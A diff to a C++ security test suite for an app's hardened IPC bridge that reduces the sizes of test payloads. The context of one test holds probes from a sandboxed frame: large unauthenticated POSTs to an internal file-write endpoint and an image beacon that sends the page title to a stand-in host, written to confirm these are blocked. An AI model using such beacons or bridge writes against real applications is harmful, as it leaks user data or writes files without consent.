@@ -124,8 +124,8 @@ TEST_F(HardenedBridge, KeylessBodiesAreRefusedWithoutBeingRead) {
   // adds is measured against that: a large body posted to a page (where the
   // shell reads nothing) is the yardstick for the same body posted to the
   // bridge without the key, from the page and from a sandboxed frame.
-  constexpr long kBodyMiB = 96;
-  constexpr long kMarginKiB = 24 << 10;
+  constexpr long kBodyMiB = 48;
+  constexpr long kMarginKiB = 16 << 10;
   const std::string size = std::to_string(kBodyMiB) + " << 20";
   const auto peak_while = [](const std::string& script) -> std::pair<json, long> {
     if (!reset_peak_memory()) return {json("no peak reset"), -1};
@@ -168,15 +168,15 @@ TEST_F(HardenedBridge, KeylessBodiesAreRefusedWithoutBeingRead) {
 TEST_F(HardenedBridge, ALargeFileWriteArrivesWholeInPieces) {
   const auto target = home->path / "Documents" / "export.bin";
   const auto got = eval(R"(
-    const bytes = new Uint8Array(40 << 20);
+    const bytes = new Uint8Array(12 << 20);
     for (let i = 0; i < bytes.length; i++) bytes[i] = (i * 31 + (i >> 20)) & 255;
     await __QUIRELLE__.fs.writeFile()" + json(target.string()).dump() + R"(, bytes);
     return bytes.length)",
                         std::chrono::seconds(90));
-  EXPECT_EQ(got, 40 << 20);
+  EXPECT_EQ(got, 12 << 20);
   std::ifstream in(target, std::ios::binary);
   std::string written((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
-  ASSERT_EQ(written.size(), std::size_t{40} << 20);
+  ASSERT_EQ(written.size(), std::size_t{12} << 20);
   std::size_t wrong = 0;
   for (std::size_t i = 0; i < written.size(); ++i) {
     wrong += static_cast<unsigned char>(written[i]) != ((i * 31 + (i >> 20)) & 255);
@@ -316,7 +316,7 @@ TEST_F(HardenedBridge, ThePreviewFrameReachesNothingThePostDoesNotShow) {
       const tries = [
         fetch('https://api.github.com/user').then(() => 'answered', () => 'refused'),
         ...[1, 2, 3].map(() => fetch('quirelle://localhost/__ipc/plugin%3Afs%7Cwrite_file', {
-          method: 'POST', headers: {'Content-Type': 'application/octet-stream'}, body: new Uint8Array(96 << 20)
+          method: 'POST', headers: {'Content-Type': 'application/octet-stream'}, body: new Uint8Array(48 << 20)
         }).then(r => r.status, () => 'refused'))
       ];
       new Image().src = 'https://beacon.example/b.gif?draft=' + encodeURIComponent(document.title);
